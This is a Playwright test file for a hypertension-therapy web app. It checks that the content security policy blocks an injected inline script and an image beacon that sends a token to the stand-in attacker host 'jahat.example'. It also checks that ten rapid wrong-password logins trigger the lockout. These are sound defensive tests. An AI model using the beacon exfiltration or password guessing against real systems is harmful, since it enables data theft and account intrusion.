/*
 * Walks the built app through its main screens and checks that its content security policy is
 * present, is not broken in normal use, and does refuse an injected script and a foreign picture.
 * Violations are gathered in the page and in the test process from before the first load, so the
 * collector and the faked YouTube routes have to be set up before signing in. The fake player
 * records the messages the app sends, which lets the tests check the exchange without a network.
 * Two shorter tests cover a player error and the login limit.
 */
import type { Frame, Page, Route } from '@playwright/test';
import { expect, test } from './fixtures';
import type { Stand } from './helpers';
import { signIn, visiblePage, closeSheet } from './app';
import { minutesAgo, registerPatient } from './helpers';

/**
 * `blocked` is what the browser refused, a URL or a keyword such as "inline", and `source` joins
 * script file and line.
 */
type Violation = { directive: string; blocked: string; source: string };

declare global {
  // eslint-disable-next-line @typescript-eslint/consistent-type-definitions -- Window grows only by declaration merging
  interface Window {
    /**
     * Optional because it exists only once the init script has run; readers fall back to an empty
     * list.
     */
    __cspViolations?: Violation[];
  }
}

/** Every policy violation of the app's page, from its first script on. */
async function collectViolations(page: Page) {
  // An init script runs in a new document before the document's own scripts, so violations during
  // start-up are caught too. It also runs on each navigation, so the list starts again with a new
  // page load.
  await page.addInitScript(() => {
    window.__cspViolations = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      window.__cspViolations?.push({
        directive: e.effectiveDirective,
        blocked: e.blockedURI,
        source: `${e.sourceFile}:${e.lineNumber}`,
      });
    });
  });
  // A second record outside the page: it survives navigation and takes the browser's own console
  // messages about the policy.
  const logged: string[] = [];
  page.on('console', (m) => {
    if (m.text().includes('Content Security Policy')) logged.push(m.text());
  });
  // `logged` is the live array and keeps growing after the return. `violations` is a function
  // because its list lives in the page and must be fetched when it is checked.
  return {
    logged,
    violations: () => page.evaluate(() => window.__cspViolations ?? []),
  };
}

/**
 * There is no internet: the embed is a small page that behaves like the IFrame API's player. It
 * keeps the messages it gets and answers the page's "listening" with its ready (or error) event.
 */
function fakeYoutube(page: Page, answer: 'onReady' | 'onError') {
  // `told` limits the reply to the first "listening", however often the app repeats it. Messages
  // travel as JSON strings in both directions, and each one received is kept for playerReceived to
  // read.
  const player = `<!doctype html><html><body><script>
    window.received = [];
    let told = false;
    addEventListener('message', (e) => {
      const m = JSON.parse(e.data);
      received.push(m);
      if (m.event === 'listening' && !told) {
        told = true;
        parent.postMessage(JSON.stringify({ event: 'initialDelivery', info: {}, id: 1, channel: 'widget' }), '*');
        parent.postMessage(JSON.stringify({ event: '${answer}', info: ${answer === 'onError' ? 150 : 'null'}, id: 1, channel: 'widget' }), '*');
      }
    });
  </script></body></html>`;
  const fulfil = (route: Route) => route.fulfill({ status: 200, contentType: 'text/html', body: player });
  // Both hosts get the same page, so the fake answers whichever of them the app embeds from.
  return Promise.all([
    page.route('https://www.youtube.com/**', fulfil),
    page.route('https://www.youtube-nocookie.com/**', fulfil),
  ]);
}

const embed = (page: Page): Frame | undefined => page.frames().find((f) => f.url().includes('/embed/'));

/**
 * Gives an empty list while there is no embed frame, so a poll tries again instead of failing on
 * the first look.
 */
async function playerReceived(page: Page): Promise<unknown[]> {
  const frame = embed(page);
  if (!frame) return [];
  return frame.evaluate(
    () => (window as unknown as { received?: { event: string; func?: string }[] }).received ?? [],
  );
}

const homeTab = (page: Page) => page.locator('ion-content.home-screen');

/**
 * Starts from home and waits for each screen's title before going on, because visiblePage refers
 * to whichever screen is on top at that moment.
 */
async function openModule(page: Page, subCategory: string, module: string) {
  await homeTab(page).locator('.sub-therapy-card', { hasText: subCategory }).click();
  const material = visiblePage(page);
  await expect(material.locator('ion-title')).toHaveText(subCategory);
  await material.getByRole('tab', { name: 'Materi Video' }).click();
  await material.locator('.material-card', { hasText: module }).click();
  await expect(visiblePage(page).locator('.video-title')).toHaveText(module);
}

/**
 * The route is in place before signIn, since home asks for the latest reading as it opens.
 */
async function signInWithReading(page: Page, stand: Stand) {
  // A known reading lets Home skip the pre-therapy form.
  await page.route('**/api/v1/patient/assessments/latest', (route) =>
    route.fulfill({
      status: 200,
      json: { data: { id: 1, systolic: 132, diastolic: 86, measurement_date: minutesAgo(10) } },
    }),
  );
  await signIn(page, stand, await registerPatient(stand, 'Rina Kusuma'));
}

test('the built page carries the policy, and no screen of a whole walk breaks it', async ({
  page,
  stand,
}) => {
  test.setTimeout(120_000);
  // Has to precede the first navigation: an init script does not reach a page that is already
  // loaded.
  const csp = await collectViolations(page);
  await fakeYoutube(page, 'onReady');
  await signInWithReading(page, stand);

  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // The semicolon right after 'self' matters: with a further script source in the list this text
  // would not match.
  expect(policy).toContain("script-src 'self';");
  // The policy refuses inline scripts, so one left in the built page would not run.
  expect(await page.locator('script:not([src])').count()).toBe(0);

  // YouTube: the frame is sandboxed, talks to its player, and the start of the session pauses it.
  await openModule(page, 'Senam Yoga', 'Yoga Pagi 15 Menit');
  const frame = visiblePage(page).locator('iframe[data-testid="youtube-player"]');
  await expect(frame).toHaveAttribute(
    'sandbox',
    'allow-scripts allow-same-origin allow-presentation allow-popups',
  );
  await expect(frame).toHaveAttribute('referrerpolicy', 'strict-origin-when-cross-origin');
  // Order and extra messages do not matter here. The app must have greeted the player and
  // subscribed to its errors.
  await expect
    .poll(() => playerReceived(page))
    .toEqual(
      expect.arrayContaining([
        expect.objectContaining({ event: 'listening' }),
        expect.objectContaining({ event: 'command', func: 'addEventListener', args: ['onError'] }),
      ]),
    );
  await visiblePage(page).locator('ion-button', { hasText: 'Selesai Sesi - Lanjut Praktik' }).click();
  const overview = visiblePage(page);
  await expect(overview.locator('ion-button', { hasText: 'Input Data Sekarang' })).toBeVisible();
  // The frame has to stay attached under the overview, or there would be nothing left to read the
  // pause command from. The whole message must match, including id and channel.
  await expect
    .poll(() => playerReceived(page))
    .toContainEqual({ event: 'command', func: 'pauseVideo', args: [], id: 1, channel: 'widget' });

  // The practice sheet, the summary and the result.
  await overview.locator('ion-button', { hasText: 'Input Data Sekarang' }).click();
  const sheet = page.locator('ion-modal .practice-sheet');
  await sheet.getByPlaceholder('120').fill('120');
  await sheet.getByPlaceholder('80').fill('78');
  await sheet.locator('ion-button', { hasText: 'Simpan Data' }).click();
  await visiblePage(page).locator('ion-button', { hasText: 'Lihat Hasil Before-After' }).click();
  await visiblePage(page).locator('ion-button', { hasText: 'Kembali ke Home' }).click();
  await expect(page.locator('ion-tab-bar')).toBeVisible();

  // An uploaded video from the stand-in plays its metadata in.
  await openModule(page, 'Relaksasi Otot Progresif', 'Relaksasi Otot dari Kaki ke Wajah');
  const video = visiblePage(page).locator('video[data-testid="upload-player"]');
  // A readyState of 1 means the metadata has loaded, so the policy let the media request through.
  await expect.poll(() => video.evaluate((v: HTMLVideoElement) => v.readyState)).toBeGreaterThanOrEqual(1);
  // Two steps back, from the video to the material list and from there to home.
  await visiblePage(page).getByRole('button', { name: 'Kembali' }).click();
  await visiblePage(page).getByRole('button', { name: 'Kembali' }).click();

  await page.locator('ion-tab-button[tab="history"]').click();
  const history = page.locator('ion-tab[aria-labelledby="tab-button-history"]');
  await history.locator('.kv-history-card').first().click();
  await expect(page.locator('ion-modal [data-testid="history-detail"]')).toBeVisible();
  await closeSheet(page, page.locator('ion-modal [data-testid="history-detail"]'));

  // A new patient has no medications: the list gets one so the detail screen opens too.
  await page.route('**/api/v1/patient/medications', (route) =>
    route.fulfill({
      status: 200,
      json: { data: [{ id: 1, name: 'Amlodipine', dosage: '5 mg', schedules: [] }] },
    }),
  );
  await page.locator('ion-tab-button[tab="profile"]').click();
  await page.locator('ion-tab[aria-labelledby="tab-button-profile"]').getByText('Pengingat Obat').click();
  await expect(visiblePage(page).locator('ion-title', { hasText: 'Pengingat Obat' })).toBeVisible();
  await visiblePage(page).locator('.kv-med-card').first().click();
  await expect(visiblePage(page).locator('ion-title')).toHaveText('Amlodipine');
  await visiblePage(page).locator('ion-button.kv-back').click();
  await visiblePage(page).locator('ion-button.kv-back').click();
  await expect(page.locator('ion-tab[aria-labelledby="tab-button-profile"]')).toContainText('Rina Kusuma');

  // Must stay ahead of the deliberate violations below, which add to the same two records.
  expect(await csp.violations()).toEqual([]);
  expect(csp.logged).toEqual([]);

  // The collector itself works: an injected inline script is refused and reported.
  await page.evaluate(() => {
    const s = document.createElement('script');
    s.textContent = 'window.__injected = true';
    document.head.appendChild(s);
  });
  // Exactly one entry is expected. The browser reports the more specific script-src-elem even
  // though the policy names script-src.
  await expect
    .poll(() => csp.violations())
    .toEqual([expect.objectContaining({ directive: 'script-src-elem' })]);
  expect(await page.evaluate(() => 'injected' in window || '__injected' in window)).toBe(false);

  // Nor can a script send data out through a picture on a foreign host.
  let leaked = false;
  // The policy is applied before a request leaves the page, so this handler should not run. It is
  // here to notice if it does.
  await page.route('https://jahat.example/**', (route) => {
    leaked = true;
    return route.fulfill({ status: 204 });
  });
  await page.evaluate(() => {
    new Image().src = 'https://jahat.example/p.gif?token=rahasia';
  });
  // The list accumulates, so the script's entry still comes first. Waiting for the picture's entry
  // also means its refusal is settled before `leaked` is read.
  await expect
    .poll(() => csp.violations())
    .toEqual([
      expect.objectContaining({ directive: 'script-src-elem' }),
      expect.objectContaining({ directive: 'img-src', blocked: expect.stringContaining('jahat.example') }),
    ]);
  expect(leaked).toBe(false);

  // The page itself may not be framed or sniffed, and sends only its origin on.
  const headers = (await page.request.get(stand.url)).headers();
  expect(headers).toMatchObject({
    'x-content-type-options': 'nosniff',
    'referrer-policy': 'strict-origin-when-cross-origin',
    'content-security-policy': "frame-ancestors 'none'",
  });
});

test('a YouTube player error replaces the picture with "Video tidak dapat diputar"', async ({
  page,
  stand,
}) => {
  await fakeYoutube(page, 'onError');
  await signInWithReading(page, stand);
  await openModule(page, 'Senam Yoga', 'Yoga Pagi 15 Menit');
  await expect(visiblePage(page).locator('.yt-error')).toHaveText('Video tidak dapat diputar');
  // toBeHidden also accepts a frame that has been removed altogether.
  await expect(visiblePage(page).locator('iframe[data-testid="youtube-player"]')).toBeHidden();
});

test('after ten wrong passwords the login shows the stand-in\'s "too many attempts" text', async ({
  page,
  stand,
}) => {
  const creds = await registerPatient(stand, 'Tono Wibowo');
  // Sent straight to the API to use up the attempts quickly. All ten must still get the ordinary
  // 401, so the limit first shows on the next login.
  for (let i = 0; i < 10; i += 1) {
    const res = await fetch(`${stand.api}/auth/login`, {
      method: 'POST',
      headers: { 'Content-Type': 'application/json' },
      body: JSON.stringify({ email: creds.email, password: `salah-${i}` }),
    });
    expect(res.status).toBe(401);
  }
  await page.goto(stand.url);
  const login = visiblePage(page);
  await expect(login.getByPlaceholder('Email')).toBeVisible({ timeout: 15_000 });
  await login.getByPlaceholder('Email').fill(creds.email);
  // The password is the right one, so the refusal can come only from the attempt limit.
  await login.getByPlaceholder('Password').fill(creds.password);
  await login.locator('ion-button', { hasText: 'Login' }).click();
  const toast = page
    .locator('ion-toast')
    .filter({ hasText: 'Terlalu banyak percobaan masuk, coba lagi nanti' });
  await expect(toast).toBeVisible();
  await expect(toast).toHaveClass(/ion-color-danger/);
  await expect(page.locator('ion-tab-bar')).toHaveCount(0);
});
